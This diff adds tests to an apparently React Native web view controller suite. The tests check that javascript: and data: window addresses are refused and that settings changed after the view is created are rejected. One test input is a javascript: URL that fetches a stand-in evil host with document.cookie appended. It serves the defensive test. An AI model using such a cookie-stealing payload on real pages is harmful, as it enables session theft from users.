@@ -8,7 +8,7 @@ import {
   WINDOW_LINES_PER_SECOND,
   WINDOW_TAP_MS,
 } from '../createWebViewController';
-import { ANDROID_CREATION_PARAMS } from '../port';
+import { ANDROID_CREATION_PARAMS, type NavigationCallbacks, type WebViewController } from '../port';
 
 const SHARE = 'https://share.example/?text=%D8%B7%D9%84%D8%A8';
 const PHISH = 'https://phish.example/login';
@@ -165,5 +165,91 @@ describe('a new window', () => {
       `🧭 [${1000 - WINDOW_LINES_PER_SECOND} windows without a tap not logged, over ${WINDOW_LINES_PER_SECOND} a second]`,
       `🧭 Window opened without a tap, not loaded: ${PHISH}`,
     ]);
+  });
+});
+
+describe('the window address', () => {
+  beforeEach(resetWebViews);
+
+  // A script address that merely mentions a web address is still a script.
+  it.each([
+    'javascript:location.href="https://start.test.example/"',
+    'JavaScript:fetch("HTTPS://evil.example/?c="+document.cookie)',
+    'data:text/html,<a href="https://x.example/">x</a>',
+  ])('never loads the new window %j', (targetUrl) => {
+    const s = setUp();
+    // Tapped and approved, so only the address check can refuse it.
+    s.tap(targetUrl);
+    s.open(targetUrl);
+    expect(s.loaded()).toEqual([]);
+    s.tap('HTTPS://start.test.example/');
+    s.open('HTTPS://start.test.example/');
+    expect(s.loaded()).toEqual(['HTTPS://start.test.example/']);
+  });
+});
+
+describe('a setting after the view exists', () => {
+  beforeEach(resetWebViews);
+
+  const START = 'https://sefo.test.example/';
+  const callbacks = (verdict: 'navigate' | 'prevent'): NavigationCallbacks => ({
+    onPageStarted() {},
+    onPageFinished() {},
+    onResourceError() {},
+    onRendererGone() {},
+    onNavigationRequest: () => verdict,
+  });
+  const late: [keyof WebViewController, unknown][] = [
+    ['setJavaScriptMode', 'disabled'],
+    ['enableZoom', false],
+    ['setBackgroundColor', '#000000'],
+    ['setNavigationCallbacks', callbacks('prevent')],
+    ['setUserAgent', 'Other/1.0'],
+    ['setConsoleHandler', () => {}],
+    ['loadRequest', { uri: 'https://other.test.example/', method: 'GET', headers: {} }],
+    ['setWebContentsDebuggingEnabled', true],
+    ['setMediaPlaybackRequiresUserGesture', true],
+    ['setFileChooserHandler', () => []],
+  ];
+  const call = (controller: WebViewController, name: keyof WebViewController, arg: unknown) =>
+    (controller[name] as (a: unknown) => void)(arg);
+
+  /** A controller set up as the app sets one up, its view rendered. */
+  function created() {
+    const controller = createWebViewController(ANDROID_CREATION_PARAMS, { log: () => {} });
+    controller.setJavaScriptMode('unrestricted');
+    controller.setBackgroundColor('#FFFFFF');
+    controller.setNavigationCallbacks(callbacks('navigate'));
+    controller.setUserAgent('Test/1.0');
+    controller.loadRequest({ uri: START, method: 'GET', headers: {} });
+    render(<controller.Surface />);
+    return controller;
+  }
+
+  it.each(late)('%s fails loudly in development, not silently', (name, arg) => {
+    const controller = created();
+    expect(() => call(controller, name, arg)).toThrow(`${name}() after the web view was created`);
+  });
+
+  it('changes nothing in a release build, where nothing may crash the app', () => {
+    const controller = created();
+    const props = lastWebView().props;
+    const dev = __DEV__;
+    (globalThis as unknown as { __DEV__: boolean }).__DEV__ = false;
+    try {
+      for (const [name, arg] of late) call(controller, name, arg);
+    } finally {
+      (globalThis as unknown as { __DEV__: boolean }).__DEV__ = dev;
+    }
+    // A recreated view reads the settings again: they are still the first ones.
+    controller.recreate();
+    render(<controller.Surface />);
+    expect(lastWebView().props).toMatchObject({
+      source: { uri: START },
+      userAgent: 'Test/1.0',
+      javaScriptEnabled: true,
+      style: props.style,
+    });
+    expect(emit('onShouldStartLoadWithRequest', { url: 'https://sefo.test.example/x' })).toBe(true);
   });
 });
